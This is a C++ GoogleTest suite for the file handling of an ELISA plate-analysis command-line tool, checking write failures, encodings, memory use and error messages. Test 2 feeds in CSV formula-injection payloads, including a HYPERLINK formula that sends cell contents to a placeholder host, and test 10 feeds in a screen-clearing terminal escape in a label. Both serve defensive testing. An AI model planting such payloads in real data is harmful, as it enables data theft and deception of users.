// Files in and out through the built program, finding by finding: a failed write never reports
// success nor costs the old file; CSV cells never start a formula; a plate folder's links, pipes
// and names that are not UTF-8; one decoding for every input; the decimal mark by evidence;
// memory bounded by the input; a thread that cannot start; inputs checked; and messages that
// name the real culprit.
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>

#include "plate_generator.h"
#include "program_run.h"

namespace cli {
namespace {

using testing::ProgramRun;
using testing::ProgramSetting;
using testing::RunProgram;
using testing::RunProgramWith;

const QString kTable = QStringLiteral(KC_BENCH_DATA_DIR "/elisa4pl_2fold_dup.tsv");

class InputOutputTest : public ::testing::Test {
 protected:
  void SetUp() override {
    setup = {"--layout",    Write("layout.txt", bench::GeneratedLayoutText().toUtf8()),
             "--standards", Write("standards.txt", bench::GeneratedStandardsText().toUtf8()),
             "--qcs",       Write("qcs.txt", bench::GeneratedQcText().toUtf8()),
             "--dilutions", Write("dilutions.txt", bench::GeneratedDilutionText().toUtf8()),
             "--curve",     "4pl",
             "--weight",    "1/y2"};
  }

  QString Write(const QString& name, const QByteArray& bytes) {
    const QString path = dir.filePath(name);
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly)) << name.toStdString();
    file.write(bytes);
    return path;
  }
  QByteArray Read(const QString& path) const {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("(unreadable)");
  }
  // A folder of generated plates 90, 91, ... as name.txt files.
  QString PlateFolder(const QString& name, int count) {
    EXPECT_TRUE(QDir(dir.path()).mkpath(name));
    for (int n = 90; n < 90 + count; ++n) {
      Write(QStringLiteral("%1/plate%2.txt").arg(name).arg(n),
            bench::GeneratedPlateText(n).toUtf8());
    }
    return dir.filePath(name);
  }
  QStringList Entries(const QString& folder) const {
    return QDir(folder).entryList(QDir::Files | QDir::Hidden);
  }

  QTemporaryDir dir;
  QStringList setup;
};

QJsonObject Json(const QString& line) { return QJsonDocument::fromJson(line.toUtf8()).object(); }

// 1. --csv /dev/full, standard output to /dev/full and a file size limit midway all fail with
// the system's reason, exit 1, and keep an existing CSV as it was.
TEST_F(InputOutputTest, AFailedWriteIsAnErrorAndKeepsTheOldFile) {
  const QString samples = Write("samples.tsv", "P01\t0.52\nP02\t1.93\t10\n");
  const QString plate = Write("plate.txt", bench::GeneratedPlateText(3).toUtf8());
  for (const QStringList& arguments :
       {QStringList{"--curve", "4pl", "--samples", samples, "--csv", "/dev/full", kTable},
        QStringList{"--plate", plate, "--csv", "/dev/full"} + setup}) {
    const ProgramRun run = RunProgram(arguments);
    EXPECT_EQ(run.exitCode, 1) << arguments.join(u' ').toStdString();
    EXPECT_TRUE(run.err.contains(
        QStringLiteral("cannot write the CSV to /dev/full: No space left on device")))
        << run.err.toStdString();
  }
  // What cannot be replaced is written as it is: standard output, here a pipe.
  const ProgramRun piped =
      RunProgram({"--curve", "4pl", "--samples", samples, "--csv", "/dev/stdout", kTable});
  EXPECT_EQ(piped.exitCode, 0) << piped.err.toStdString();
  EXPECT_TRUE(piped.out.contains(QStringLiteral("\r\n,P02,"))) << piped.out.toStdString();

  const ProgramRun full =
      RunProgramWith({"--curve", "4pl", "--report", kTable}, {{}, QStringLiteral("/dev/full"), {}});
  EXPECT_EQ(full.exitCode, 1);
  EXPECT_TRUE(
      full.err.contains(QStringLiteral("cannot write to standard output: No space left on device")))
      << full.err.toStdString();

  const QString results = Write("results.csv", QByteArray(11563, 'o'));
  const ProgramRun limited =
      RunProgramWith(QStringList{"--plate", PlateFolder("plates", 12), "--csv", results} + setup,
                     {{}, {}, [] {
                        const rlimit fourKiB{4096, 4096};
                        ::setrlimit(RLIMIT_FSIZE, &fourKiB);
                      }});
  EXPECT_EQ(limited.exitCode, 1);
  EXPECT_TRUE(limited.err.contains(QStringLiteral("cannot write the CSV to ") + results +
                                   QStringLiteral(": File too large")))
      << limited.err.toStdString();
  EXPECT_EQ(Read(results), QByteArray(11563, 'o'));
  EXPECT_FALSE(Entries(dir.path()).join(u' ').contains(QStringLiteral(".tmp")));
}

// 2. Names, labels and plate file names that a spreadsheet would run as formulas.
TEST_F(InputOutputTest, NoCsvCellStartsAFormula) {
  const QString samples = Write("samples.tsv",
                                "=HYPERLINK(\"http://x.example/?\"&A1,\"click\")\t0.52\n"
                                "+SUM(1;2)\t1.93\n@A1\t0.8\n");
  const QString csv = dir.filePath("samples.csv");
  ASSERT_EQ(RunProgram({"--curve", "4pl", "--samples", samples, "--csv", csv, kTable}).exitCode, 0);
  const QString text = QString::fromUtf8(Read(csv));
  EXPECT_TRUE(text.contains(QStringLiteral("\r\n,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,")));
  EXPECT_TRUE(text.contains(QStringLiteral("\r\n,'+SUM(1;2),")));
  EXPECT_TRUE(text.contains(QStringLiteral("\r\n,'@A1,")));

  Write("=1+2.csv", bench::GeneratedPlateText(3).toUtf8());
  const ProgramRun plate = RunProgramWith(
      QStringList{"--plate", "=1+2.csv", "--csv", "plates.csv"} + setup, {dir.path(), {}, {}});
  ASSERT_EQ(plate.exitCode, 0) << plate.err.toStdString();
  const QStringList rows = QString::fromUtf8(Read(dir.filePath("plates.csv"))).split("\r\n");
  ASSERT_GT(rows.size(), 2);
  EXPECT_TRUE(rows[1].startsWith(QStringLiteral("'=1+2.csv,U1,"))) << rows[1].toStdString();
}

// 3. A link to a pipe or to a device in a plate folder is refused at once, in its place.
TEST_F(InputOutputTest, LinksToSpecialFilesInAPlateFolderAreRefusedAtOnce) {
  const QString folder = PlateFolder("plates", 1);
  ASSERT_EQ(::mkfifo(QFile::encodeName(dir.filePath("fifo")).constData(), 0600), 0);
  ASSERT_TRUE(QFile::link(dir.filePath("fifo"), folder + QStringLiteral("/a-fifo.txt")));
  ASSERT_TRUE(QFile::link(QStringLiteral("/dev/zero"), folder + QStringLiteral("/b-zero.txt")));
  const ProgramRun run = RunProgram(QStringList{"--plate", folder, "--json"} + setup);
  EXPECT_EQ(run.exitCode, 1);
  const QStringList lines = run.out.split(u'\n', Qt::SkipEmptyParts);
  ASSERT_EQ(lines.size(), 3) << run.out.toStdString();
  EXPECT_EQ(Json(lines[0])["error"].toString(),
            QStringLiteral("cannot read the file: not a regular file"));
  EXPECT_EQ(Json(lines[1])["error"].toString(),
            QStringLiteral("cannot read the file: not a regular file"));
  EXPECT_TRUE(Json(lines[2])["runAccepted"].isBool());
}

// 4. A plate whose name is not UTF-8 is read, shown with its byte escaped.
TEST_F(InputOutputTest, APlateNamedInAnotherEncodingIsReadAllTheSame) {
  const QString folder = PlateFolder("plates", 1);
  const QByteArray latin = QFile::encodeName(folder) + "/plate\xE9.csv";
  {
    QFile file;
    FILE* raw = std::fopen(latin.constData(), "wb");
    ASSERT_NE(raw, nullptr);
    const QByteArray text = bench::GeneratedPlateText(4).toUtf8();
    std::fwrite(text.constData(), 1, static_cast<size_t>(text.size()), raw);
    std::fclose(raw);
  }
  const ProgramRun run = RunProgram(QStringList{"--plate", folder, "--json"} + setup);
  ::unlink(latin.constData());  // QTemporaryDir cannot name it
  EXPECT_EQ(run.exitCode, 0) << run.err.toStdString();
  const QStringList lines = run.out.split(u'\n', Qt::SkipEmptyParts);
  ASSERT_EQ(lines.size(), 2);
  EXPECT_EQ(Json(lines[1])["plate"].toString(), folder + QStringLiteral("/plate\\xE9.csv"));
  EXPECT_EQ(Json(lines[1])["samples"].toArray().size(), 35);
}

// 5. and 11. One decoding for every input: Windows-1252 names stay apart, a UTF-16 plate
// without its mark and a CR-only one read as the UTF-8 one does, a no-break space is a blank.
TEST_F(InputOutputTest, EveryEncodingReadsAsTheSamePlate) {
  QString layout = bench::GeneratedLayoutText();
  layout.replace(QStringLiteral("\tU5\t"), QStringLiteral("\tProbe Ä\t"))
      .replace(QStringLiteral("\tU6\t"), QStringLiteral("\tProbe Ö\t"));
  const QString windows = Write("layout-1252.txt", layout.toLatin1());
  QStringList layoutSetup = setup;
  layoutSetup[1] = windows;
  const QString text = bench::GeneratedPlateText(3);
  QString commas = text;
  commas.replace(u'.', u',').replace(u'\t', QStringLiteral("\u00A0\t"));
  const QByteArray utf16(reinterpret_cast<const char*>(text.utf16()), text.size() * 2);
  QString crOnly = text;
  crOnly.replace(QStringLiteral("\r\n"), QStringLiteral("\r"));
  const QString reference = Write("utf8.txt", text.toUtf8());
  const ProgramRun expected = RunProgram(QStringList{"--plate", reference, "--json"} + layoutSetup);
  ASSERT_EQ(expected.exitCode, 0) << expected.err.toStdString();
  const QJsonObject wells = Json(expected.out)["sampleWells"].toObject();
  EXPECT_EQ(wells["Probe Ä"].toArray().size(), 2);
  EXPECT_EQ(wells["Probe Ö"].toArray().size(), 2);
  for (const auto& [name, bytes] :
       {std::pair{"utf16.txt", utf16}, std::pair{"cr.txt", crOnly.toUtf8()},
        std::pair{"nbsp.txt", commas.toUtf8()}}) {
    const ProgramRun run =
        RunProgram(QStringList{"--plate", Write(name, bytes), "--json"} + layoutSetup);
    EXPECT_EQ(run.exitCode, 0) << name << ": " << run.err.toStdString();
    EXPECT_EQ(Json(run.out)["samples"], Json(expected.out)["samples"]) << name;
  }
}

// 6. A comma that may be a thousands separator is no decimal comma unless the text proves it or
// the user says so.
TEST_F(InputOutputTest, AThousandsSeparatorIsNeverReadAsADecimalComma) {
  std::vector<QString> cells = bench::GeneratedPlateCells(3);
  for (QString& cell : cells) {
    bool number = false;
    const int value = qRound(cell.toDouble(&number) * 1000);
    if (!number) continue;
    cell = value >= 1000
               ? QStringLiteral("%1,%2").arg(value / 1000).arg(value % 1000, 3, 10, QChar(u'0'))
               : QString::number(value);
  }
  const QString plate = Write("thousands.txt", bench::GridText(cells).toUtf8());
  const ProgramRun run = RunProgram(QStringList{"--plate", plate} + setup);
  EXPECT_EQ(run.exitCode, 1);
  EXPECT_TRUE(run.err.contains(QStringLiteral(": line 2, column 2: well A1 (S1): \"") + cells[0] +
                               QStringLiteral("\" may be ")))
      << run.err.toStdString();
  EXPECT_TRUE(run.err.contains(QStringLiteral("say --decimal comma or --decimal point")));
  const ProgramRun told = RunProgram(QStringList{"--plate", plate, "--decimal", "point"} + setup);
  EXPECT_TRUE(told.err.contains(QStringLiteral("\" is not a number"))) << told.err.toStdString();
}

// 7. Memory follows the input, not the number of its lines or plates.
TEST_F(InputOutputTest, MemoryStaysWithinAFewTimesTheInput) {
#if defined(__SANITIZE_ADDRESS__)
  GTEST_SKIP() << "the sanitizers' own memory hides the program's";
#else
  const QString lines = Write("lines.txt", QByteArray("x;1\n").repeated(2 * 1024 * 1024));
  const long peakLines = testing::PeakMemoryKiB(QStringList{"--plate", lines} + setup);
  EXPECT_GT(peakLines, 0);
  EXPECT_LT(peakLines, 100 * 1024) << "8 MiB of short lines";
  const QString many = PlateFolder("many", 1000);
  const long peakPlates = testing::PeakMemoryKiB(
      QStringList{"--plate", many, "--json", "--csv", dir.filePath("many.csv")} + setup);
  EXPECT_GT(peakPlates, 0);
  EXPECT_LT(peakPlates, 60 * 1024) << "1000 plates";
#endif
}

// 9. Threads the system refuses: the plates run on the main thread, with a note.
TEST_F(InputOutputTest, WithoutThreadsThePlatesRunOnTheMainThread) {
  const QString folder = PlateFolder("plates", 6);
  const QString alone = dir.filePath("alone.csv"), refused = dir.filePath("refused.csv");
  ASSERT_EQ(RunProgram(QStringList{"--plate", folder, "--csv", alone} + setup).exitCode, 0);
  // A default stack far beyond the memory: no thread can have one.
  const ProgramRun run =
      RunProgramWith(QStringList{"--plate", folder, "--csv", refused, "--threads", "200"} + setup,
                     {{}, {}, [] {
                        const rlimit huge{rlim_t{1} << 45, rlim_t{1} << 45};
                        ::setrlimit(RLIMIT_STACK, &huge);
                      }});
  EXPECT_EQ(run.exitCode, 0);
  EXPECT_TRUE(run.err.contains(QStringLiteral("0 of 6 threads started (")) &&
              run.err.contains(QStringLiteral("the plates ran on the main thread")))
      << run.err.toStdString();
  EXPECT_EQ(Read(refused), Read(alone));
}

// 10. What used to pass without a word: a negative standard, blanks whose mean overflows, a grid
// with a missing row under its headings, the usual labels read as samples, and a label that
// clears the terminal.
TEST_F(InputOutputTest, InputsThatWerePassedSilentlyAreCheckedNow) {
  const QString plate = Write("plate.txt", bench::GeneratedPlateText(3).toUtf8());
  QStringList negative = setup;
  negative[3] = Write("negative.txt",
                      "S1\t1000\nS2\t-5\nS3\t100\nS4\t10\nS5\t1\nS6\t0.5\n"
                      "S7\t0.2\nS8\t0.1\n");
  const ProgramRun standards = RunProgram(QStringList{"--plate", plate} + negative);
  EXPECT_EQ(standards.exitCode, 1);
  EXPECT_EQ(standards.err.trimmed(),
            negative[3] + QStringLiteral(": line 2, column 2: the concentration of S2 must be 0 "
                                         "or above"));

  std::vector<QString> cells = bench::GeneratedPlateCells(3);
  cells[2] = cells[14] = QStringLiteral("1e308");  // the blanks A3 and B3
  const ProgramRun blanks = RunProgram(
      QStringList{"--plate", Write("blanks.txt", bench::GridText(cells).toUtf8())} + setup);
  EXPECT_TRUE(blanks.err.contains(
      QStringLiteral("the mean of the blank wells (A3, B3) is beyond the range of numbers")))
      << blanks.err.toStdString();

  QStringList grid = bench::GeneratedPlateText(3).split(QStringLiteral("\r\n"));
  grid.removeAt(8);  // row H
  const ProgramRun missing =
      RunProgram(QStringList{"--plate", Write("seven.txt", grid.join("\r\n").toUtf8())} + setup);
  EXPECT_TRUE(
      missing.err.contains(QStringLiteral("line 8: the grid has 7 rows below its column headings")))
      << missing.err.toStdString();

  QString layout = bench::GeneratedLayoutText();
  layout.replace(QStringLiteral("A\tS1\tS1\tB\t"), QStringLiteral("A\tSTD1\t\"S 1 \"\tBlank\t"))
      .replace(QStringLiteral("B\tS2\tS2\tB\t"), QStringLiteral("B\tS2\tS2\tBLK\t"))
      .replace(QStringLiteral("\tU9\t"), QStringLiteral("\tU\x1B[2J\t"));
  QStringList labelled = setup;
  labelled[1] = Write("labels.txt", layout.toUtf8());
  const ProgramRun json = RunProgram(QStringList{"--plate", plate, "--json"} + labelled);
  ASSERT_EQ(json.exitCode, 0) << json.err.toStdString();
  EXPECT_EQ(Json(json.out)["blankWells"].toArray().size(), 2);
  // The highest level, S1, from its wells STD1 and "S 1 ".
  EXPECT_EQ(Json(json.out)["standards"].toArray().last()["rows"].toArray().size(), 2);
  const ProgramRun summary = RunProgram(QStringList{"--plate", plate} + labelled);
  EXPECT_FALSE(summary.out.contains(QChar(0x1B)));
  EXPECT_TRUE(summary.out.contains(QStringLiteral("U\\x1B[2J"))) << summary.out.toStdString();
}

// 11. Messages name what is wrong: the cell that breaks the decimal comma, the option, the
// layout's tables once.
TEST_F(InputOutputTest, MessagesNameTheRealCulpritOnce) {
  std::vector<QString> cells = bench::GeneratedPlateCells(3);
  for (QString& cell : cells) cell.replace(u'.', u',');
  cells[11] = QStringLiteral("n.d.");  // the unused A12
  const QString commas = Write("commas.txt", bench::GridText(cells).toUtf8());
  const ProgramRun unused = RunProgram(QStringList{"--plate", commas} + setup);
  EXPECT_EQ(unused.exitCode, 0) << unused.err.toStdString();

  const QString plate = Write("plate.txt", bench::GeneratedPlateText(3).toUtf8());
  const ProgramRun background =
      RunProgram(QStringList{"--plate", plate, "--background", "1e308"} + setup);
  EXPECT_EQ(background.exitCode, 1);
  EXPECT_TRUE(background.err.contains(plate + QStringLiteral(": --background 1e308: ")))
      << background.err.toStdString();

  const QString folder = PlateFolder("plates", 3);
  QStringList unknownLevel = setup;
  unknownLevel[1] =
      Write("s9.txt", bench::GeneratedLayoutText()
                          .replace(QStringLiteral("\tU32\t"), QStringLiteral("\tS9\t"))
                          .toUtf8());
  const ProgramRun once = RunProgram(QStringList{"--plate", folder} + unknownLevel);
  EXPECT_EQ(once.exitCode, 1);
  EXPECT_EQ(once.out, QString());
  EXPECT_EQ(once.err.trimmed(),
            setup[3] + QStringLiteral(": standard level S9 (well G11) has no concentration in "
                                      "the standards table"));
}

}  // namespace
}  // namespace cli
